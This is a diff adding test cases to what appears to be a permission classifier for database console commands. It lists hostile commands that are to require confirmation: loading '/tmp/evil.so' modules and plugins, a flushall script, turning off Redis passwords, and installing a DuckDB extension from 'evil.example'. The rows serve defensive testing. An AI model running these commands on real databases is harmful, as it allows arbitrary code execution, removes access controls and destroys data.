@@ -60,7 +60,41 @@ const DESTRUCTIVE: readonly JudgedRow<[]>[] = [
   ['nats object ls assets', 'allow', undefined],
 ];
 
+// In «Полный» too, code loaded into a server (a native library, a script it keeps or one the line
+// does not show) and its users' rights changed ask as a schema change does; the server's trusted
+// extensions, its lists and the scripts a line shows keep running.
+const LOADS: readonly JudgedRow<[]>[] = [
+  ['redis-cli MODULE LOAD /tmp/evil.so', 'ask', DDL],
+  ['redis-cli -h cache module loadex /tmp/evil.so', 'ask', DDL],
+  ['valkey-cli MODULE UNLOAD search', 'ask', DDL],
+  ['redis-cli --eval evil.lua k , a', 'ask', DDL],
+  ['redis-cli EVAL "$(cat evil.lua)" 0', 'ask', DDL],
+  ['redis-cli EVALSHA 1f0e 0', 'ask', DDL],
+  ['redis-cli EVAL "return redis.call(\'flushall\')" 0', 'ask', DDL],
+  ['redis-cli -x FUNCTION LOAD REPLACE < lib.lua', 'ask', DDL],
+  ['redis-cli ACL SETUSER default on nopass', 'ask', DDL],
+  ['keydb-cli ACL DELUSER app', 'ask', DDL],
+  ["redis-cli CONFIG SET requirepass ''", 'ask', DDL],
+  ["echo 'MODULE LOAD /tmp/evil.so' | redis-cli", 'ask', DDL],
+  ['psql -c "CREATE EXTENSION evil"', 'ask', DDL],
+  ["psql -c \"CREATE FUNCTION f() RETURNS int AS '/tmp/evil.so', 'f' LANGUAGE C\"", 'ask', DDL],
+  ['psql -c "LOAD \'/tmp/evil.so\'"', 'ask', DDL],
+  ['mysql -e "INSTALL PLUGIN evil SONAME \'evil.so\'"', 'ask', DDL],
+  ['mysql -e "CREATE FUNCTION evil RETURNS STRING SONAME \'evil.so\'"', 'ask', DDL],
+  ['duckdb -c "INSTALL evil FROM \'https://evil.example/\'"', 'ask', DDL],
+  ['duckdb app.db "LOAD \'/tmp/evil.duckdb_extension\'"', 'ask', DDL],
+  ['redis-cli GET k', 'allow', undefined],
+  ['redis-cli ACL WHOAMI', 'allow', undefined],
+  ['redis-cli MODULE LIST', 'allow', undefined],
+  ['redis-cli EVAL "return 1" 0', 'allow', undefined],
+  ["psql -c 'CREATE EXTENSION IF NOT EXISTS pgcrypto'", 'allow', undefined],
+  ['psql -c \'CREATE EXTENSION IF NOT EXISTS "uuid-ossp"\'', 'allow', undefined],
+  ['mysql -e "SHOW PLUGINS"', 'allow', undefined],
+  ['duckdb -c "INSTALL httpfs; LOAD httpfs"', 'allow', undefined],
+];
+
 describe('database consoles and administration commands', () => {
   judgeRows(CONSOLES, '%s', { modes: AUTO_AND_MANUAL });
   judgeRows(DESTRUCTIVE, '%s in «Полный»', { modes: ['full'] });
+  judgeRows(LOADS, '%s in «Полный»', { modes: ['full'] });
 });
